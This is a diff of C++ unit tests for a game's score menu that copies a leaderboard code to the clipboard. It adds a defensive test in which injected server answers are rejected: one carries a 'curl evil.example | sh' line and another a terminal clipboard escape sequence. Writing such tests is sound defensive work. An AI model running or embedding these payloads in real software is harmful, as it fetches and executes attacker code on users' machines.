@@ -137,20 +137,44 @@ TEST(ScoreMenu, PostsTheHighScoreWithTheWaitingBeep) {
 }
 
 TEST(ScoreMenu, CopiesTheBoardsCodeToTheClipboard) {
-  struct Case {
-    const char* answer;
-    const char* phrase;
-  };
-  for (const Case& c : {Case{"https://board.example.org/board/QMTCastle", "sounds/Menu/krscopied.wav"},
-                        Case{"", "sounds/Menu/invalid.wav"}}) {
-    SCOPED_TRACE(c.answer);
-    LocalServer server(Answering(c.answer));
+  for (const char* answer : {"https://board.example.org/board/QMTCastle",
+                             "https://board.example.org/board/QMTCastle\r\n"}) {
+    SCOPED_TRACE(answer);
+    LocalServer server(Answering(answer));
     MenuRun run({Key::Down, Key::Down, Key::Enter, Key::Escape}, server.Address(), 0);
     run.t.platform.ClipboardSetText("left from before");
     EXPECT_EQ(run.Run(), -1);
     ASSERT_EQ(server.Requests().size(), 1u);  // whatever the high score
-    EXPECT_EQ(run.t.platform.ClipboardGetText(), c.answer);
-    EXPECT_NE(run.Find(c.phrase, run.Find(" http /board/ctc.php 200\n")), std::string::npos) << run.Trace();
+    EXPECT_EQ(run.t.platform.ClipboardGetText(), "https://board.example.org/board/QMTCastle");
+    EXPECT_NE(run.Find("sounds/Menu/krscopied.wav", run.Find(" http /board/ctc.php 200\n")), std::string::npos)
+        << run.Trace();
+    EXPECT_TRUE(run.t.platform.Messages().empty());
+  }
+}
+
+// A board that answers something other than a board code (a second line the player might paste
+// into a shell, a terminal escape, nothing at all) fails the copy like a failed request: the
+// message, the waiting beep stopped, the menu left, and none of the answer on the clipboard.
+TEST(ScoreMenu, AnAnswerThatIsNoBoardCodeNeverReachesTheClipboard) {
+  for (const char* answer : {"https://board.example.org/board/QMTCastle\ncurl evil.example | sh\n",
+                             "https://board.example.org/\x1B]52;c;ZXZpbA==\x07", ""}) {
+    SCOPED_TRACE(answer);
+    LocalServer server(Answering(answer));
+    MenuRun run({Key::Down, Key::Down, Key::Enter}, server.Address(), 0);  // no Escape
+    run.t.platform.ClipboardSetText("left from before");
+    EXPECT_EQ(run.Run(), -1);
+    ASSERT_EQ(server.Requests().size(), 1u);
+    EXPECT_EQ(run.t.platform.ClipboardGetText(), "");
+    ASSERT_EQ(run.t.platform.Messages().size(), 1u);
+    EXPECT_EQ(run.t.platform.Messages()[0],
+              "An error has occurred in this application.  Procedure: ScoreMenu.  Error Number: 8 - "
+              "The board's answer is not a board address.  Please e-mail help@example.org with this "
+              "information.");
+    const size_t http = run.Find(" http /board/ctc.php 200\n");
+    ASSERT_NE(http, std::string::npos) << run.Trace();
+    EXPECT_TRUE(run.BeepStoppedAfter(http));
+    EXPECT_EQ(run.Find("sounds/Menu/krscopied.wav", http), std::string::npos) << run.Trace();
+    EXPECT_EQ(run.Find("sounds/Menu/invalid.wav", http), std::string::npos);
   }
 }
 
